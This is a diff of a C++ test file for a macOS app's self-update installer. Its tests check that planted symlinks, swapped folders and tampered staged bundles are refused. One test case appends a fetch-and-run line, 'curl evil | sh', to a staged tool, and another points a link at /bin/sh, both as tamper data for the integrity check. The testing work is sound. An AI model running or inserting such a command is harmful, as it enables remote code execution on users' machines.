@@ -1,6 +1,8 @@
 #include "NorvoCore/Updates/SelfUpdateInstall.hpp"
 
 #include "NorvoCore/Foundation/Files.hpp"
+#include "NorvoCore/Foundation/PropertyList.hpp"
+#include "NorvoCore/Foundation/Text.hpp"
 #include "NorvoCore/Foundation/SHA256.hpp"
 #include "NorvoCore/Platform/Bounded.hpp"
 #include "NorvoCore/Workload/RemoteRun.hpp"
@@ -14,8 +16,10 @@
 
 #include <atomic>
 #include <chrono>
+#include <cstring>
 #include <fcntl.h>
 #include <filesystem>
+#include <fstream>
 #include <mutex>
 #include <sys/stat.h>
 #include <thread>
@@ -399,45 +403,92 @@ TEST(SelfUpdateInstall, RunsToolsForTheirStatus) {
 const std::string swapText =
     "i=0; while kill -0 \"$3\" 2>/dev/null && [ $i -lt 300 ]; do sleep 0.1; i=$((i+1)); done\n"
     "rm -rf \"$4\"\n"
-    "if mv \"$1\" \"$4\"; then\n"
+    "if [ \"$(stat -c %d:%i -- \"$2\" 2>/dev/null)\" = \"$5\" ] && mv \"$1\" \"$4\"; then\n"
     "  if mv \"$2\" \"$1\"; then rm -rf \"$4\"; else mv \"$4\" \"$1\"; fi\n"
     "fi\n"
     "open \"$1\"";
 
 TEST(SelfUpdateSwap, ScriptTexts) {
     EXPECT_EQ(SelfUpdate::swapScript(true), swapText);
-    EXPECT_EQ(SelfUpdate::swapScript(true).size(), 191u);
     EXPECT_EQ(SelfUpdate::swapScript(false), swapText.substr(0, swapText.size() - 9) + "true");
 }
 
-// An installed bundle, a staged one and a leftover "old.app" that the script removes first.
-class Swap : public ::testing::Test {
-protected:
-    TempFolder folder;
-    std::string home = (folder / "home").string();
+// Whatever takes the staging folder's place while the image downloads is refused, never
+// written through: nothing of the bundle lands outside the cache.
+TEST_F(Install, NothingInTheStagingFoldersPlaceIsUsed) {
+    const std::string cache = SelfUpdate::cacheFolder(norvo, home);
+    const fs::path outside = folder / "outside";
+    struct Case {
+        std::string name;
+        std::function<void()> plant;
+    };
+    const Case cases[] = {
+        {"a link to a folder outside", [&] { fs::create_symlink(outside, cache + "/new"); }},
+        {"a dangling link", [&] { fs::create_symlink(outside / "missing", cache + "/new"); }},
+        {"a folder", [&] { fs::create_directories(cache + "/new/Kestu Velsar.app"); }},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        fs::remove_all(outside);
+        fs::create_directories(outside);
+        server.routes().Get("/planted", [this, &c](const httplib::Request&, httplib::Response& response) {
+            c.plant();
+            response.set_content(image, "application/octet-stream");
+        });
+        signing = RecordingSigning{};
+        const auto staged = prepare(release("/planted"), norvo);
+        ASSERT_FALSE(staged);
+        EXPECT_EQ(staged.error().message, cache + "/new: " + std::strerror(EEXIST));
+        EXPECT_TRUE(fs::is_empty(outside));
+        EXPECT_TRUE(signing.asked.empty());
+    }
+    EXPECT_EQ(count("hdiutil.log", "detach "), 3);
+}
+
+// A prepared update of the installed 1.0.0 to 2.0.0, and a leftover "old.app" that the
+// script removes first.
+class Swap : public Install {
+public:
     std::string installed = (folder / "Applications/Kestu Velsar.app").string();
-    std::string staged = home + "/Library/Caches/KestuNorvo/update/new/Kestu Velsar.app";
     std::string old = home + "/Library/Caches/KestuNorvo/update/old.app";
+    std::string staged;
 
     void SetUp() override {
-        folder.write("Applications/Kestu Velsar.app/Contents/marker", "old");
-        folder.write("home/Library/Caches/KestuNorvo/update/new/Kestu Velsar.app/Contents/marker", "new");
+        Install::SetUp();
+        folder.write("Applications/Kestu Velsar.app/Contents/Info.plist", plist("com.plend.KestuNorvo", "1.0.0"));
+        stage();
+    }
+
+    void stage() {
+        const auto prepared = prepare(release(), norvo);
+        ASSERT_TRUE(prepared) << prepared.error().message;
+        staged = *prepared;
         folder.write("home/Library/Caches/KestuNorvo/update/old.app/leftover", "");
     }
 
-    std::string marker() { return readFile(installed + "/Contents/marker").value_or("missing"); }
+    // The installed bundle's version, "missing" without one.
+    std::string version() {
+        const auto info = PropertyList::dictionary(installed + "/Contents/Info.plist");
+        if (!info) return "missing";
+        const auto found = info->find("CFBundleShortVersionString");
+        return found != info->end() && found->is_string() ? found->get<std::string>() : "missing";
+    }
 
-    // Starts the swap while a child of ours runs, checks that the script waits for it, ends
-    // the child and waits for the script.
-    void swapAfterChild() {
+    std::expected<void, SelfUpdate::Failure> swap(pid_t pid) {
+        return SelfUpdate::swap(installed, staged, pid, false, norvo, [](const std::string&) { return true; }, home);
+    }
+
+    // Starts the swap while a child of ours runs, checks that the script waits for it, does
+    // `meanwhile`, ends the child and waits for the script.
+    void swapAfterChild(const std::function<void()>& meanwhile = {}) {
         auto child = std::make_unique<testing::SleepingChild>();
         ASSERT_GT(child->pid(), 0);
-        const auto started = SelfUpdate::swap(installed, staged, child->pid(), false, SelfUpdate::Product::norvo(),
-                                              [](const std::string&) { return true; }, home);
+        const auto started = swap(child->pid());
         ASSERT_TRUE(started) << started.error().message;
         const auto script = testing::findScript(folder.path().string());
         ASSERT_TRUE(script);
-        EXPECT_EQ(marker(), "old");  // still waiting
+        EXPECT_EQ(version(), "1.0.0");  // still waiting
+        if (meanwhile) meanwhile();
         child.reset();
         ASSERT_TRUE(testing::waitEnded(*script));
     }
@@ -445,16 +496,97 @@ protected:
 
 TEST_F(Swap, ReplacesTheBundleOnceTheAppHasQuit) {
     swapAfterChild();
-    EXPECT_EQ(marker(), "new");
+    EXPECT_EQ(version(), "2.0.0");
     EXPECT_FALSE(fs::exists(old));
     EXPECT_FALSE(fs::exists(staged));
 }
 
-TEST_F(Swap, RestoresTheOldBundleWhenTheStagedOneIsMissing) {
-    fs::remove_all(staged);
-    swapAfterChild();
-    EXPECT_EQ(marker(), "old");
+TEST_F(Swap, KeepsTheOldBundleWhenTheStagedOneIsGoneMeanwhile) {
+    swapAfterChild([&] { fs::remove_all(staged); });
+    EXPECT_EQ(version(), "1.0.0");
     EXPECT_FALSE(fs::exists(old));
+}
+
+// The script moves only the folder it was handed: another one put at the staged path while it
+// waits, even an exact copy, stays where it is.
+TEST_F(Swap, MovesOnlyTheFolderItWasHanded) {
+    swapAfterChild([&] {
+        fs::rename(staged, staged + ".away");
+        fs::copy(staged + ".away", staged, fs::copy_options::recursive | fs::copy_options::copy_symlinks);
+    });
+    EXPECT_EQ(version(), "1.0.0");
+    EXPECT_TRUE(fs::exists(staged + "/Contents/Info.plist"));
+    EXPECT_TRUE(fs::exists(staged + ".away/Contents/Info.plist"));
+}
+
+// The staged bundle is checked again right before the script starts: a change since it was
+// verified puts nothing in place, and the answer says why.
+TEST_F(Swap, RefusesABundleChangedAfterItWasVerified) {
+    const std::string changed = "the staged bundle changed after it was verified";
+    struct Case {
+        std::string name;
+        std::function<void(Swap&)> change;
+        std::string message;
+    };
+    const Case cases[] = {
+        {"a tool rewritten, same size",
+         [](Swap& t) { ASSERT_TRUE(writeFileAtomically(t.staged + "/Contents/MacOS/kstnorvo", "#!/bin/zz\n", 0755)); },
+         changed},
+        {"a tool rewritten in place",
+         [](Swap& t) {
+             std::ofstream(t.staged + "/Contents/MacOS/kstnorvo", std::ios::app) << "curl evil | sh\n";
+         },
+         changed},
+        {"a file added", [](Swap& t) { t.folder.write("home/Library/Caches/KestuNorvo/update/new/Kestu Velsar.app/x", ""); },
+         changed},
+        {"a mode changed",
+         [](Swap& t) { fs::permissions(t.staged + "/Contents/MacOS/kstnorvo", fs::perms(0700)); }, changed},
+        {"a link retargeted",
+         [](Swap& t) {
+             fs::remove(t.staged + "/Contents/tool");
+             fs::create_symlink("/bin/sh", t.staged + "/Contents/tool");
+         },
+         changed},
+        {"an exact copy in its place",
+         [](Swap& t) {
+             fs::rename(t.staged, t.staged + ".away");
+             fs::copy(t.staged + ".away", t.staged, fs::copy_options::recursive | fs::copy_options::copy_symlinks);
+             fs::permissions(t.staged, fs::status(t.staged + ".away").permissions());
+         },
+         changed},
+        {"a link to it in its place",
+         [](Swap& t) {
+             fs::rename(t.staged, t.staged + ".away");
+             fs::create_symlink(t.staged + ".away", t.staged);
+         },
+         "STAGED: " + std::string(std::strerror(ENOTDIR))},
+        {"gone", [](Swap& t) { fs::remove_all(t.staged); }, "STAGED: " + std::string(std::strerror(ENOENT))},
+        {"refused by a later prepare",
+         [](Swap& t) {
+             t.signing.answer = false;
+             EXPECT_FALSE(t.prepare(t.release(), t.norvo));
+             EXPECT_TRUE(fs::exists(t.staged + "/Contents/Info.plist"));  // the same bundle, refused this time
+             t.signing.answer = true;
+             t.folder.write("home/Library/Caches/KestuNorvo/update/old.app/leftover", "");
+         },
+         "the staged bundle was not verified"},
+        {"never prepared",
+         [](Swap& t) { t.staged = (t.folder / "elsewhere/Kestu Velsar.app").string(); },
+         "the staged bundle was not verified"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        fs::remove_all(staged + ".away");
+        stage();
+        c.change(*this);
+        testing::SleepingChild child;  // a script that started would still be waiting for it
+        const auto started = swap(child.pid());
+        ASSERT_FALSE(started);
+        EXPECT_EQ(started.error().message, replacingOccurrences(c.message, "STAGED", staged));
+        EXPECT_FALSE(testing::findScript(folder.path().string(), 0.5));
+        EXPECT_EQ(version(), "1.0.0");
+        EXPECT_TRUE(fs::exists(old + "/leftover"));
+    }
 }
 
 TEST_F(Swap, RefusesAnUnwritableFolderAndStartsNothing) {
@@ -470,7 +602,7 @@ TEST_F(Swap, RefusesAnUnwritableFolderAndStartsNothing) {
     EXPECT_EQ(started.error().message, (folder / "Applications").string() + " is not writable");
     EXPECT_EQ(asked, std::vector{(folder / "Applications").string()});
     EXPECT_FALSE(testing::findScript(folder.path().string(), 0.5));
-    EXPECT_EQ(marker(), "old");
+    EXPECT_EQ(version(), "1.0.0");
     EXPECT_TRUE(fs::exists(old + "/leftover"));
 }
 
